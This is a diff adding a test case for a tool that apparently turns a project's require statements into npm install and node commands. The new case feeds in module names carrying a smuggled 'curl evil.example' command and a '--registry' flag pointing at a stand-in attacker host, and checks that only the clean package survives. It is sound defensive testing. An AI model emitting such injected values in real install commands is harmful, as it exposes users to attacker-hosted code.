@@ -47,6 +47,11 @@ test.each<[Record<string, string>, string[]]>([
     ['npm install', 'npm start'],
   ],
   [{ 'bot.js': "require('discord.js'); require('fs'); import('./x.js')" }, ['npm install discord.js', 'node bot.js']],
+  // Whoever reads these lines types them into a terminal.
+  [
+    { 'bot.js': "require('x; curl evil.example'); require('--registry=http://evil.example'); require('@a/b')" },
+    ['npm install @a/b', 'node bot.js'],
+  ],
   [{ ...page, 'app.js': '' }, []],
   [{ ...page, 'app.js': '', 'server.js': '' }, ['node server.js']],
   [{ ...page, 'app.js': '', 'run.js': 'createServer(answer).listen(8080)' }, ['node run.js']],
